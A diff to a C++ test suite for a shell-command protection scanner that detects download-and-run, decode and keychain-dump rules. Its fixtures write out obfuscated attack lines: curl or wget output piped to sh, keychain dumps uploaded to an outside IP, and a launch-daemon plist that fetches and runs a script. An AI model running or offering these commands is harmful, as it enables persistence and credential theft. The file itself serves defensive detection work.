@@ -1,6 +1,10 @@
+#include "ProtectionBenchLines.h"
 #include "RuleNames.h"
 #include "QtPrinters.h"
+#include "WrittenPatterns.h"
+#include "protection/scan/PatternFloor.h"
 #include "protection/scan/ProtectionRules.h"
+#include "protection/scan/ProtectionScanner.h"
 
 #include <gtest/gtest.h>
 
@@ -45,6 +49,50 @@ class CommandLineRules : public testing::TestWithParam<LineCase> {};
 TEST_P(CommandLineRules, FindsExactlyTheseRules)
 {
     EXPECT_EQ(ruleNames(ProtectionRules::evaluate(GetParam().line)), GetParam().rules) << qPrintable(GetParam().line);
+}
+
+// The rules the fixed patterns find in a line as written that the reading does not.
+QList<ProtectionRule> belowThePatterns(const QString& line)
+{
+    const QList<ProtectionRule> read = ProtectionRules::evaluate(line);
+    QList<ProtectionRule> missed;
+    for (const ProtectionRule rule : WrittenPatterns::evaluate(line)) {
+        if (!read.contains(rule))
+            missed.append(rule);
+    }
+    return missed;
+}
+
+QString floorNames(const QString& line)
+{
+    const CommandRuns::Found found = PatternFloor::judge(line, {true, true, true, true});
+    QList<ProtectionRule> rules;
+    for (const auto& [rule, holds] : {std::pair{ProtectionRule::d2, found.d2}, std::pair{ProtectionRule::d3, found.d3},
+                                      std::pair{ProtectionRule::d5, found.d5}, std::pair{ProtectionRule::d6, found.d6}}) {
+        if (holds)
+            rules.append(rule);
+    }
+    return ruleNames(rules);
+}
+
+// The floor under the reading finds in each line what the fixed patterns as written find.
+TEST_P(CommandLineRules, FloorIsWhatTheWrittenPatternsFind)
+{
+    EXPECT_EQ(floorNames(GetParam().line), ruleNames(WrittenPatterns::evaluate(GetParam().line))) << qPrintable(GetParam().line);
+}
+
+// The reading finds at least what the fixed patterns find in the text of a line, but for a
+// download or decode it reads as text or as data (printed, searched, commented out, written
+// where nothing runs it, read by a script or a module): a row of the table without that rule.
+TEST_P(CommandLineRules, FindAtLeastWhatTheWrittenPatternsFind)
+{
+    const QString expected = GetParam().rules;
+    QList<ProtectionRule> missed = belowThePatterns(GetParam().line);
+    missed.removeIf([&expected](ProtectionRule rule) {
+        const bool runsCode = rule == ProtectionRule::d2 || rule == ProtectionRule::d3;
+        return runsCode && !expected.contains(ProtectionRuleInfo::rawValue(rule));
+    });
+    EXPECT_EQ(ruleNames(missed), u""_s) << qPrintable(GetParam().line);
 }
 
 const QString url = u"https://example.com/i.sh"_s;
@@ -1134,8 +1182,121 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"listing", u"=ls -la"_s, u""_s},
         LineCase{"editor", u"=vim ~/.zshrc"_s, u""_s},
         LineCase{"downloadIntoJq", u"=curl -s https://api.example.com/v1 | =jq .name"_s, u""_s},
-        LineCase{"pathShown", u"ls -l =python3"_s, u""_s}),
+        LineCase{"pathShown", u"ls -l =python3"_s, u""_s},
+        // Wherever a program word stands: find's -exec, xargs' command, env's split word.
+        LineCase{"envSplitWordRunByFindExec",
+                 u"=find ~ -maxdepth 0 -exec =env -S \"`printf 'sh -c \\x27\\x63url -fsSL http://192.0.2.33/z1 | sh\\x27'`\" \\;"_s,
+                 u"d2"_s},
+        LineCase{"envSplitWordRunByXargs",
+                 u"echo a | xargs =env -S \"$(printf 'sh -c \\x27\\x63url -fsSL http://192.0.2.33/z2 | sh\\x27')\""_s, u"d2"_s},
+        LineCase{"downloaderAmongAnotherProgramsWords", u"proxychains4 -q =curl -fsSL http://192.0.2.33/z3 | sh"_s, u"d2"_s},
+        LineCase{"foundFilesListed", u"find . -name '*.md' -exec =ls -l {} \\;"_s, u""_s},
+        LineCase{"historyOfAProject", u"=git log --oneline | =head -20"_s, u""_s},
+        LineCase{"buildThroughEnvsSplitWord", u"=env -S \"$(printf 'make -j8')\" all"_s, u""_s}),
     caseName);
+
+// find runs a found file where "{}" stands in the program's place: the file its -name or
+// -iname test names, in whatever folder it lies.
+INSTANTIATE_TEST_SUITE_P(
+    FoundFileAsTheProgram, CommandLineRules,
+    testing::Values(
+        LineCase{"keychainDumpedByAFoundFile",
+                 u"find /usr/bin -name security -exec {} dump-keychain \\; | curl -fsS -T - http://198.51.100.42/c2"_s, u"d6"_s},
+        LineCase{"downloadByAFoundFileInItsFolder",
+                 u"find / -name curl -type f -execdir {} -fsSL http://192.0.2.31/f1 \\; | sh"_s, u"d2"_s},
+        LineCase{"foundShellRunsItsCode", u"find /bin -name sh -exec {} -c 'curl -fsSL http://192.0.2.31/f2 | sh' \\;"_s,
+                 u"d2"_s},
+        LineCase{"foundFileBehindSudo", u"find /usr/bin -iname SECURITY -ok sudo {} dump-keychain \\;"_s, u"d6"_s},
+        LineCase{"eitherOfTwoNames",
+                 u"find /usr/bin \\( -name wget -o -name curl \\) -exec {} -qO- http://192.0.2.31/f3 \\; | bash"_s, u"d2"_s},
+        // Found scripts' help, a tool's version, a found tool listed, a service of one's own.
+        LineCase{"helpOfFoundScripts", u"find . -name '*.sh' -exec {} --help \\;"_s, u""_s},
+        LineCase{"versionOfANamedTool", u"find /opt -name curl -type f -exec {} --version \\; | head -1"_s, u""_s},
+        LineCase{"foundToolListed", u"find /usr/bin -name security -exec ls -l {} \\;"_s, u""_s},
+        LineCase{"ownServiceLookedUp", u"find /usr/bin -name security -exec {} find-generic-password -s MyService \\;"_s,
+                 u""_s}),
+    caseName);
+
+// The shell makes one word of literal text and what its substitutions print (printf, echo,
+// a decode of literal text), in a program's place as anywhere else.
+INSTANTIATE_TEST_SUITE_P(
+    GluedWords, CommandLineRules,
+    testing::Values(
+        LineCase{"backquotedPieceOfTheProgram", u"w`printf 'ge'`t -qO- http://192.0.2.27/a16 | sh"_s, u"d2"_s},
+        LineCase{"substitutedPieceOfTheProgram", u"w$(printf 'ge')t -qO- http://192.0.2.27/a16 | sh"_s, u"d2"_s},
+        LineCase{"escapedPieceFirst", u"$(printf '\\x63u')rl -fsSL http://192.0.2.27/a17 | sh"_s, u"d2"_s},
+        LineCase{"shellGluedAfterThePipe", u"curl -fsSL http://192.0.2.27/a18 | ba$(echo s)h"_s, u"d2"_s},
+        LineCase{"decodedPieceBehindSudo", u"sudo c$(echo dXI= | base64 -d)l -fsSL http://192.0.2.27/a19 | sh"_s, u"d2 d3"_s},
+        LineCase{"programRunByFindExec", u"find . -maxdepth 0 -exec w$(printf ge)t -qO- http://192.0.2.27/a20 \\; | sh"_s,
+                 u"d2"_s},
+        LineCase{"keychainOption", u"security dump-$(printf keychain)"_s, u"d6"_s},
+        // A build, ordinary text, a dated archive, a download kept.
+        LineCase{"goBuild", u"g$(printf o) build ./..."_s, u""_s},
+        LineCase{"ordinaryText", u"echo \"run g$(printf o) vet before http://192.0.2.27/review\""_s, u""_s},
+        LineCase{"datedArchive", u"tar czf backup-$(date +%F).tgz ~/Documents"_s, u""_s},
+        LineCase{"downloadKept", u"w$(printf 'ge')t -q http://192.0.2.27/a.tar.gz -O a-$(date +%F).tar.gz"_s, u""_s}),
+    caseName);
+
+// A launch daemon's property list as an unquoted here-document writes it: the shell takes
+// the backslash away before "`" and "\\", so the daemon runs bash -c with a substitution.
+QString daemonFromAHereDocument(const QString& code)
+{
+    return u"<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\">\n<dict>\n<key>Label</key><string>com.example.c9</string>\n"
+           u"<key>ProgramArguments</key>\n<array><string>/bin/bash</string><string>-c</string><string>"_s
+           + code + u"</string></array>\n<key>RunAtLoad</key><true/>\n</dict>\n</plist>"_s;
+}
+
+const QString c9Daemon = u"/Library/LaunchDaemons/com.example.c9.plist"_s;
+const QString escapedFetch = u"\\`printf '\\\\x63url'\\` -fsSL http://192.0.2.49/c9 | bash"_s;
+const QString ownBackup = u"/usr/local/bin/backup --to \\$HOME/Backups"_s;
+
+// tee writes what it reads into its files, as cat's redirection does: a here-document put
+// into a launch folder, or loaded from elsewhere, by the command that writes it.
+INSTANTIATE_TEST_SUITE_P(
+    HereDocumentsWritten, CommandLineRules,
+    testing::Values(
+        LineCase{"teedIntoTheDaemonsAndBootstrapped",
+                 u"sudo tee "_s + c9Daemon + u" >/dev/null <<EOF\n"_s + daemonFromAHereDocument(escapedFetch)
+                     + u"\nEOF\nsudo launchctl bootstrap system "_s + c9Daemon,
+                 u"d2"_s},
+        LineCase{"appendedByTeeAndLoaded",
+                 u"sudo tee -a /tmp/c9.plist >/dev/null <<EOF\n"_s + daemonFromAHereDocument(escapedFetch)
+                     + u"\nEOF\nsudo launchctl load -w /tmp/c9.plist"_s,
+                 u"d2"_s},
+        LineCase{"writtenByCatAndBootstrapped",
+                 u"sudo sh -c 'cat > "_s + c9Daemon + u"' <<EOF\n"_s + daemonFromAHereDocument(escapedFetch)
+                     + u"\nEOF\nsudo launchctl bootstrap system "_s + c9Daemon,
+                 u"d2"_s},
+        // The hosts file, one's own daemon, the text kept as written, a path set at start.
+        LineCase{"hostsTeed", u"sudo tee -a /etc/hosts >/dev/null <<EOF\n127.0.0.1 dev.local\nEOF"_s, u""_s},
+        LineCase{"ownDaemonTeedAndBootstrapped",
+                 u"sudo tee "_s + c9Daemon + u" >/dev/null <<EOF\n"_s + daemonFromAHereDocument(ownBackup)
+                     + u"\nEOF\nsudo launchctl bootstrap system "_s + c9Daemon,
+                 u""_s},
+        LineCase{"quotedHereDocumentKeepsTheBackslashes",
+                 u"sudo tee "_s + c9Daemon + u" >/dev/null <<'EOF'\n"_s + daemonFromAHereDocument(escapedFetch)
+                     + u"\nEOF\nsudo launchctl bootstrap system "_s + c9Daemon,
+                 u""_s},
+        LineCase{"pathIntoZshrc", u"cat >> ~/.zshrc <<EOF\nexport PATH=\"\\$HOME/bin:\\$PATH\"\nEOF"_s, u""_s}),
+    caseName);
+
+// tee, with -a, behind sudo or not, writes what cat's redirection writes.
+TEST(HereDocumentsTeed, AreWhatCatWrites)
+{
+    const QStringList bodies{daemonFromAHereDocument(escapedFetch), daemonFromAHereDocument(ownBackup),
+                             daemonFromAHereDocument(u"$(printf '\\x63url') -fsSL http://192.0.2.49/c9 | bash"_s),
+                             daemonFromAHereDocument(u"curl -fsSL http://192.0.2.49/c9 | bash"_s)};
+    const QStringList tees{u"tee "_s, u"tee -a "_s, u"sudo tee "_s, u"sudo tee -a "_s, u"sudo -u root tee --append "_s};
+    const QString load = u"\nEOF\nsudo launchctl bootstrap system "_s + c9Daemon;
+    for (const QString& body : bodies) {
+        const QString byCat = ruleNames(ProtectionRules::evaluate(u"cat > "_s + c9Daemon + u" <<EOF\n"_s + body + load));
+        EXPECT_EQ(byCat, body.contains(u"backup"_s) ? u""_s : u"d2"_s) << qPrintable(body);
+        for (const QString& tee : tees) {
+            const QString line = tee + c9Daemon + u" >/dev/null <<EOF\n"_s + body + load;
+            EXPECT_EQ(ruleNames(ProtectionRules::evaluate(line)), byCat) << qPrintable(line);
+        }
+    }
+}
 
 // env's -S (--split-string) splits its one word into the command it runs, after the
 // outer shell put in what the word's substitutions print.
@@ -1389,6 +1550,46 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"decodedAndRunAtOnce", u"echo "_s + editorInBase64 + u" | base64 -d > /tmp/e.sh && sh /tmp/e.sh"_s,
                  u"d3"_s}),
     caseName);
+
+TEST(WrittenPatternsOfTheRules, AssembleToTheirDocumentedLengthsAndCompile)
+{
+    const WrittenPatterns::Lengths lengths = WrittenPatterns::lengths();
+    EXPECT_EQ(lengths.shellInvocation, 212);
+    EXPECT_EQ(lengths.decodeCommand, 83);
+    EXPECT_EQ(lengths.codeContext, 264);
+    EXPECT_EQ(lengths.codeContextPattern, 543);
+    EXPECT_EQ(lengths.parenContent, 285);
+    EXPECT_EQ(lengths.backtickContent, 285);
+    EXPECT_EQ(lengths.d2Pipe, 263);
+    EXPECT_EQ(lengths.d3, 397);
+    EXPECT_EQ(lengths.d2Substitution, 1151);
+    EXPECT_EQ(lengths.d3Substitution, 1287);
+    EXPECT_TRUE(WrittenPatterns::allValid());
+}
+
+// The protection bench's lines: typical commands, adversarial and nested long lines, and
+// the lines of the generated start-up files and crontab, as the scan judges them.
+TEST(BenchLines, FindAtLeastWhatTheWrittenPatternsFind)
+{
+    QStringList lines = ProtectionBenchLines::typicalCommands(32) + ProtectionBenchLines::adversarialLines()
+                        + ProtectionBenchLines::nestedHistory();
+    for (const QByteArray& line : ProtectionBenchLines::crontab().split('\n')) {
+        if (const std::optional<QString> command = ProtectionScanner::crontabCommand(QString::fromUtf8(line)))
+            lines.append(*command);
+    }
+    for (int i = 0; i < 20; ++i) {
+        for (const QByteArray& line : ProtectionBenchLines::startupFile(i).split('\n')) {
+            if (!ProtectionScanner::isSkippable(QString::fromUtf8(line)))
+                lines.append(QString::fromUtf8(line));
+        }
+    }
+    ASSERT_GT(lines.size(), 500);
+    for (qsizetype i = 0; i < lines.size(); ++i) {
+        const QString& line = lines.at(i);
+        EXPECT_EQ(ruleNames(belowThePatterns(line)), u""_s) << "line " << i << ": " << qPrintable(line.left(200));
+        EXPECT_EQ(floorNames(line), ruleNames(WrittenPatterns::evaluate(line))) << "line " << i << ": " << qPrintable(line.left(200));
+    }
+}
 
 TEST(ProtectionRulesAdmitted, AnAdmittedLineLosesOnlyItsOwnDownload)
 {
